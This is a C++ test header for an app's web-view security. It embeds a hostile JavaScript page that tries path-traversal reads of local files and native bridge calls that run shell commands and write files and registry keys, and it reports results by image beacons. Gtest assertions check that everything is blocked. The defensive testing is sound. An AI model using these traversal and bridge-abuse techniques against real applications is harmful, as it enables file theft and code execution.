// A hostile document for the tests of the origin rule: a page of another origin (or a local
// file from outside the app's files) that tries everything the app's own pages may do, and
// tells what it could by reports to its own server (see SiteServer.h).
#pragma once

#include <gtest/gtest.h>

#include <QByteArray>
#include <QFileInfo>
#include <QString>
#include <QStringList>

#include "browser/SiteServer.h"
#include "platform/registry/Registry.h"
#include "support/EventLoopWait.h"
#include "support/QtPrinters.h"

namespace Lumetra::Tests {

// The bridge calls a hostile document at the top makes (below), each of which reaches the host.
inline constexpr int HostileCalls = 7;

// What a hostile document tries, each result reported to its own server. `top` is the app's
// page for a frame and the document itself at the top.
const char HostileScript[] = R"JS(
(function () {
  var site = "%1", secret = "%2", tag = "%4", pending = 0;
  function report(what, result) {
    new Image().src = site + "/report?" + encodeURIComponent(tag + "." + what) + "=" +
                      encodeURIComponent(result);
  }
  function read(what, address) {
    pending++;
    var done = function (result) { report(what, result); pending--; };
    var x = new XMLHttpRequest();
    try { x.open("GET", address); } catch (e) { done("blocked"); return; }
    x.onload = function () {
      done(x.status == 200 && x.responseText.indexOf("SECRET") >= 0 ? "read" : "blocked");
    };
    x.onerror = function () { done("blocked"); };
    x.send();
  }
  function fetchRead(what, address) {
    pending++;
    var done = function (result) { report(what, result); pending--; };
    try {
      fetch(address).then(function (r) {
        return r.text().then(function (t) {
          done(r.status == 200 && t.indexOf("SECRET") >= 0 ? "read" : "blocked");
        });
      }).catch(function () { done("blocked"); });
    } catch (e) { done("blocked"); }
  }
  function download(what, address) {
    var a = document.createElement("a");
    a.href = address; a.download = what + ".bin";
    document.body.appendChild(a); a.click();
  }
  // The app page's script and contents.
  try { report("page", String(top.appSecret)); } catch (e) { report("page", "blocked"); }
  // The bridge: through window.kvo where the document has it, else by the bridge's own
  // requests written to the page messaging's document events by hand, the one way left.
  try {
    var doc = top.document, app = top.kvo;
    var calls = [
      [10001, {}], [50001, {}],
      // The functions that reach the disk and start programs, each leaving a mark beside the
      // secret file were it to act.
      [70003, {command: "echo x > '" + secret + "." + tag + ".shell'"}],
      [30003, {filePath: secret + "." + tag + ".files", contents: "x"}],
      [90001, {filePath: secret + "." + tag + ".base64", contents: "eA=="}],
      [40002, {dirPath: secret + "." + tag + ".folder"}],
      [13001, {key: "Software\\Hostile", name: tag, value: "x"}]];
    doc.addEventListener("kvo-webview-message", function (e) {
      report("bridge", "answered " + e.detail);
    }, true);
    calls.forEach(function (c, i) {
      if (app) {
        app.call(c[0], c[1]).then(function (v) { report("bridge", "answered " + v); });
        return;
      }
      var request = JSON.stringify({id: c[0], uuid: tag + i, data: c[1]});
      doc.dispatchEvent(new CustomEvent("kvo-webview-post",
                                        {detail: "j" + request.length + ":" + request}));
    });
    report("objects", [typeof app, typeof (top.chrome && top.chrome.webview),
                       typeof top.qt].join());
    report("asked", "yes");
  } catch (e) { report("bridge", "blocked"); }
  // Local files, in every spelling.
  read("archive", "kvo-app://app/secret.txt");
  read("file", "file://" + secret);
  read("absolute", "kvo-app://app" + secret);
  read("local", "kvo-app://local" + secret);
  read("climbing", "kvo-app://app/..%2f..%2f..%2f..%2f..%2f..%2f..%2f..%2f..%2f.." + secret);
  read("dots", "kvo-app://app/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e/%2e%2e" + secret);
  // And by fetch(), which the app's own documents have for the app's files.
  fetchRead("fetchArchive", "kvo-app://app/secret.txt");
  fetchRead("fetchFile", "file://" + secret);
  fetchRead("fetchAbsolute", "kvo-app://app" + secret);
  fetchRead("fetchLocal", "kvo-app://local" + secret);
  // The app's windows.
  window.open("kvo-app://app/index.html");
  window.open("file:///index.html");
  window.open("file://" + secret);
  // The download folder.
  download("own", "%3");
  download("data", "data:application/octet-stream,hostile");
  download("blob", URL.createObjectURL(new Blob(["hostile"])));
  // A permission.
  pending++;
  navigator.geolocation.getCurrentPosition(
      function () { report("geolocation", "granted"); pending--; },
      function (e) { report("geolocation", e.code == 1 ? "denied" : "granted"); pending--; });
  (function finish() {
    if (pending > 0) { setTimeout(finish, 100); return; }
    setTimeout(function () {
      report("done", "yes");
      if (window !== top) top.postMessage("hostile frame done", "*");
    }, 2000);
  })();
})();
)JS";

// A page that runs HostileScript: it reports to `Site` with the reports' names prefixed by
// `Tag`, tries to read the local file `Secret` (an absolute path whose content holds "SECRET")
// and downloads `OwnFile`, an address of its own origin.
inline QByteArray HostilePage(const QString& Site, const QString& Secret, const QString& OwnFile,
                              const QString& Tag) {
  return ("<!DOCTYPE html><html><head><title>Hostile</title></head><body><script>" +
          QString::fromLatin1(HostileScript).arg(Site, Secret, OwnFile, Tag) +
          "</script></body></html>")
      .toUtf8();
}

// The marks the hostile document `Tag` leaves beside `Secret` when a bridge function that
// writes to the disk acts for it.
inline QStringList HostileMarks(const QString& Secret, const QString& Tag) {
  QStringList marks;
  for (const char* kind : {"shell", "files", "base64", "folder"})
    marks << Secret + QLatin1Char('.') + Tag + QLatin1Char('.') + QLatin1String(kind);
  return marks;
}

// Waits for the last report of the hostile document `Tag` and checks that it reached nothing:
// no local file, no permission, nothing of the app's page, no bridge answer, nothing written
// beside `Secret` by a bridge function.
inline void ExpectHostileReachedNothing(const TSiteServer& Site, const QString& Tag,
                                        const QString& Secret) {
  const auto report = [&](const char* What) {
    return Site.Report(Tag + QLatin1Char('.') + QLatin1String(What));
  };
  ASSERT_TRUE(WaitUntil([&] { return !report("done").isEmpty(); }, 90000))
      << Site.Reports().join(QLatin1Char(' ')).toStdString();
  SCOPED_TRACE(Site.Reports().join(QLatin1Char(' ')).toStdString());
  for (const char* what : {"archive", "file", "absolute", "local", "climbing", "dots",
                           "fetchArchive", "fetchFile", "fetchAbsolute", "fetchLocal"})
    EXPECT_EQ(report(what), QStringLiteral("blocked")) << what;
  EXPECT_EQ(report("geolocation"), QStringLiteral("denied"));
  EXPECT_FALSE(report("page").contains(QLatin1String("SECRET")));
  EXPECT_FALSE(report("bridge").startsWith(QLatin1String("answered")));
  // A document at the top has none of the host's objects.
  if (!report("objects").isEmpty()) {
    EXPECT_EQ(report("objects"), QStringLiteral("undefined,undefined,undefined"));
  }
  for (const QString& mark : HostileMarks(Secret, Tag))
    EXPECT_FALSE(QFileInfo::exists(mark)) << mark.toStdString();
  EXPECT_FALSE(Platform::Registry().ValueExists(QStringLiteral("Software\\Hostile"), Tag));
}

}  // namespace Lumetra::Tests
